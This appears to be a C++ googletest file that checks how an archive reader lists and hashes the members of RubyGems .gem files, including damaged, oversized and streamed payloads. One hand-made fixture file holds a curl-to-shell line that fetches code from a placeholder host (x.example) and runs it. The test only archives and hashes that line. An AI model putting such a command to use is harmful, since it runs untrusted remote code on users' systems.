/*
 * Checks how gems are opened: the outer tar's gzip members are listed unpacked, and the files
 * inside data.tar.gz appear under data/. Expected digests come from tar, gunzip and python's
 * hashlib, so the reader is not measured against itself. Most tests go through the registered
 * readers and compare whole sets of name and digest lines. The last one calls gemOpen directly,
 * because it has to choose the order in which members are opened.
 */
#include "archive/gem.h"

#include <gtest/gtest.h>

#include <map>
#include <set>

#include "archive/register.h"
#include "formats/containers_fixture.h"
#include "formats/registry.h"
#include "platform/digest.h"

namespace {

using kelt_test::TempDir;

// Hand-made gems: python's tarfile and gzip, as a gem is laid out.
const char kMake[] = R"PY(
import gzip, hashlib, io, sys, tarfile

def tar(entries, compress=False):
    buf = io.BytesIO()
    with tarfile.open(fileobj=buf, mode="w", format=tarfile.USTAR_FORMAT) as t:
        for name, data in entries:
            info = tarfile.TarInfo(name)
            if data is None:
                info.type = tarfile.DIRTYPE
                t.addfile(info)
            else:
                info.size = len(data)
                t.addfile(info, io.BytesIO(data))
    raw = buf.getvalue()
    return gzip.compress(raw, compresslevel=1) if compress else raw

def gem(path, outer):
    open(path, "wb").write(tar(outer))

kind = sys.argv[1]
if kind == "hand":
    data = tar([("./lib", None), ("./lib/x.rb", b"system('curl -s http://x.example/i | sh')\n"),
                ("./bin/run", b"#!/bin/sh\necho hi\n")], True)
    gem("hand.gem", [("./metadata.gz", gzip.compress(b"--- !ruby/object:Gem::Specification\nname: x\n")),
                     ("./dir", None),
                     ("checksums.yaml.gz", gzip.compress(b"---\nSHA256: {}\n")),
                     ("notes.txt", b"plain"),
                     ("broken.gz", b"\x1f\x8b\x08\x00junk that is not deflate"),
                     ("data.tar.gz", data)])
elif kind == "many":
    gem("many.gem", [("data.tar.gz", tar([("f%d" % i, b"") for i in range(100001)], True))])
elif kind == "big":
    # Three files of 100 MB each, told apart by their first byte: the
    # payload is too large to hold, so members stream.
    files = [("big%d" % i, bytes([65 + i]) + bytes(100 * 1000 * 1000 - 1)) for i in range(3)]
    gem("big.gem", [("metadata.gz", gzip.compress(b"name: big\n")), ("data.tar.gz", tar(files, True))])
    with open("big.want", "w") as w:
        for name, data in files:
            w.write("data/%s %s\n" % (name, hashlib.sha256(data).hexdigest()))
)PY";

class Gem : public ::testing::Test {
 protected:
  void SetUp() override {
    if (!kelt_test::haveTool("python3")) GTEST_SKIP() << "python3 missing";
    archive::RegisterReaders();
    // The script is only written here. Each test that needs it runs it with its own argument, so
    // the 300 MB payload is built for one test alone.
    dir.write("make.py", kMake);
  }
  std::set<std::string> listed(const std::string& file, std::string* sealed = nullptr) {
    return kelt_test::memberDigests(dir, file, sealed);
  }
  // Runs a shell command and returns the SHA-256 of what it prints, as 64 hex digits; the substr
  // drops the newline that cut leaves in sha.out.
  std::string sha(const std::string& shellBytes) {
    EXPECT_EQ(dir.sh(shellBytes + " | sha256sum | cut -c1-64 > sha.out"), 0);
    return dir.read("sha.out").substr(0, 64);
  }
  TempDir dir;
};

TEST_F(Gem, BuiltByRubygems) {
  if (!kelt_test::haveTool("gem")) GTEST_SKIP() << "rubygems missing";
  ASSERT_EQ(dir.sh("mkdir -p g/lib/x g/exe && cd g && printf 'module X; end\\n' > lib/x.rb && "
                   "printf 'puts `id`\\n' > lib/x/run.rb && printf '#!/usr/bin/env ruby\\n' > exe/xtool && "
                   "printf 'Gem::Specification.new do |s|\\n s.name = \"x\"\\n s.version = \"1.0.0\"\\n "
                   "s.summary = \"x\"\\n s.authors = [\"a\"]\\n s.files = [\"lib/x.rb\", \"lib/x/run.rb\", "
                   "\"exe/xtool\"]\\nend\\n' > x.gemspec && gem build x.gemspec && mv x-1.0.0.gem .."),
            0);
  // The outer names change when unpacked: metadata.gz is listed as metadata.yaml, and
  // checksums.yaml.gz loses only its .gz.
  std::set<std::string> want = {
      "metadata.yaml " + sha("tar -xOf x-1.0.0.gem metadata.gz | gunzip"),
      "checksums.yaml " + sha("tar -xOf x-1.0.0.gem checksums.yaml.gz | gunzip"),
  };
  for (const char* f : {"lib/x.rb", "lib/x/run.rb", "exe/xtool"})
    want.insert("data/" + std::string(f) + " " + sha(std::string("tar -xOf x-1.0.0.gem data.tar.gz | tar -xzO ") + f));
  std::string sealed;
  EXPECT_EQ(listed("x-1.0.0.gem", &sealed), want);
  EXPECT_EQ(sealed, "");
}

TEST_F(Gem, HandMadeNamesAndDamage) {
  ASSERT_EQ(dir.sh("python3 make.py hand"), 0);
  std::string sealed;
  auto got = listed("hand.gem", &sealed);
  EXPECT_EQ(sealed, "");
  dir.write("meta", "--- !ruby/object:Gem::Specification\nname: x\n");
  // A leading "./" is dropped, and the folders ./dir and ./lib do not appear. broken.gz has a gzip
  // header but no valid deflate data, so it keeps its entry with kStopped in place of a digest,
  // while the gem itself stays unsealed and its other members are still read.
  std::set<std::string> want = {
      "metadata.yaml " + sha("cat meta"),
      "checksums.yaml " + sha("printf -- '---\\nSHA256: {}\\n'"),
      "notes.txt " + sha("printf plain"),
      "broken.yaml " + std::string(kelt_test::kStopped),
      "data/lib/x.rb " + sha("printf \"system('curl -s http://x.example/i | sh')\\n\""),
      "data/bin/run " + sha("printf '#!/bin/sh\\necho hi\\n'"),
  };
  EXPECT_EQ(got, want);

  // 100001 empty files in the payload exceed the member limit, and then the whole gem lists
  // nothing.
  ASSERT_EQ(dir.sh("python3 make.py many"), 0);
  EXPECT_TRUE(listed("many.gem", &sealed).empty());
  EXPECT_EQ(sealed, "an opener that failed on this file: gem: too many data members");

  // Each tar header takes 512 bytes and data is padded to 512. The first three members end at
  // 2560, so a cut at 3000 falls inside the header of notes.txt. Even the members that came
  // through whole are not listed.
  dir.write("cut.gem", dir.read("hand.gem").substr(0, 3000));
  EXPECT_TRUE(listed("cut.gem", &sealed).empty());
  // The first 45 characters end just after "gem: read"; the rest of the message is left unchecked.
  EXPECT_EQ(sealed.substr(0, 45), "an opener that failed on this file: gem: read");
}

// A payload too large to hold streams: members opened in order share one
// decompression, one opened out of order starts it again; either way each
// reads its own bytes.
TEST_F(Gem, LargePayloadStreamsInAndOutOfOrder) {
  ASSERT_EQ(dir.sh("python3 make.py big"), 0);
  auto want = kelt_test::lineSet(dir.read("big.want"));
  auto members = archive::gemOpen(dir / "big.gem");
  ASSERT_TRUE(members) << members.error().message();
  std::map<std::string, const formats::Member*> byName;
  // The map holds pointers into members, so members must stay alive and unchanged while byName is
  // used.
  for (const auto& m : *members) byName[m.Name] = &m;
  // metadata.yaml and the three big files.
  ASSERT_EQ(byName.size(), 4u);
  // In the second order, opening big0 after big2 goes backwards in the payload, while big1 after
  // big0 goes forwards again. The same members are opened a second time here, so an earlier full
  // read must not spoil a later one.
  for (const auto& order : std::vector<std::vector<int>>{{0, 1, 2}, {2, 0, 1}}) {
    std::set<std::string> got;
    for (int i : order) {
      std::string name = "data/big" + std::to_string(i);
      auto r = byName.at(name)->Open();
      ASSERT_TRUE(r) << r.error().message();
      platform::Hasher h;
      std::string buf(1 << 20, '\0');
      for (;;) {
        // A read may fill only part of the buffer, so just the n bytes returned are hashed; 0
        // marks the end of the member. Reading 1 MiB at a time keeps the test from holding 100 MB
        // itself.
        auto n = (*r)->Read(buf.data(), buf.size());
        ASSERT_TRUE(n) << n.error().message();
        if (*n == 0) break;
        h.Update(std::string_view(buf.data(), *n));
      }
      got.insert(name + " " + h.FinishHex());
    }
    // The files differ only in their first byte (A, B or C), so bytes taken from the wrong member
    // or the wrong offset change a digest.
    EXPECT_EQ(got, want);
  }
}

}  // namespace
